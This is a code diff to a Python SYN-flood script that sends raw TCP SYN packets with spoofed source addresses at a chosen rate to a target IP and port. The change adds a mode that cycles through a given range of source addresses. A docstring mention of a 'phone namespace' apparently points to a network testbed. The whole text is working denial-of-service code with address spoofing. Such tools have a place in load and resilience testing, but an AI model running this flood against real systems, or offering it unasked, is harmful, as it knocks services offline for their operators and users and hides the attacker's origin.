@@ -1,8 +1,9 @@
 #!/usr/bin/env python3
-"""Spoofed SYNs from a phone namespace: syn_flood.py DST_IP DST_PORT RATE SECONDS.
+"""Spoofed SYNs from a phone namespace: syn_flood.py DST_IP DST_PORT RATE SECONDS [FIRST_SRC COUNT].
 
-Each SYN carries a random source address (any IPv4 address but the reserved first octets) and port,
-so every one looks like a new host; the kernel's own stack never sees an answer to it.
+Each SYN carries a random source address (any IPv4 address but the reserved first octets; or one
+of COUNT addresses from FIRST_SRC on) and port, so every one looks like a new host; the kernel's
+own stack never sees an answer to it.
 """
 import random
 import socket
@@ -32,6 +33,9 @@ def syn(src, dst, sport, dport):
 
 def main():
     dst, dport, rate, seconds = sys.argv[1], int(sys.argv[2]), float(sys.argv[3]), float(sys.argv[4])
+    first, count = None, 0
+    if len(sys.argv) > 6:
+        first, count = struct.unpack("!I", socket.inet_aton(sys.argv[5]))[0], int(sys.argv[6])
     s = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
     start = time.monotonic()
     sent = 0
@@ -40,7 +44,10 @@ def main():
         if now >= seconds:
             break
         while sent < now * rate:
-            src = f"{random.randint(1, 223)}.{random.randint(0, 255)}.{random.randint(0, 255)}.{random.randint(1, 254)}"
+            if first is None:
+                src = f"{random.randint(1, 223)}.{random.randint(0, 255)}.{random.randint(0, 255)}.{random.randint(1, 254)}"
+            else:
+                src = socket.inet_ntoa(struct.pack("!I", first + sent % count))
             try:
                 s.sendto(syn(src, dst, random.randint(1024, 65535), dport), (dst, 0))
             except OSError:
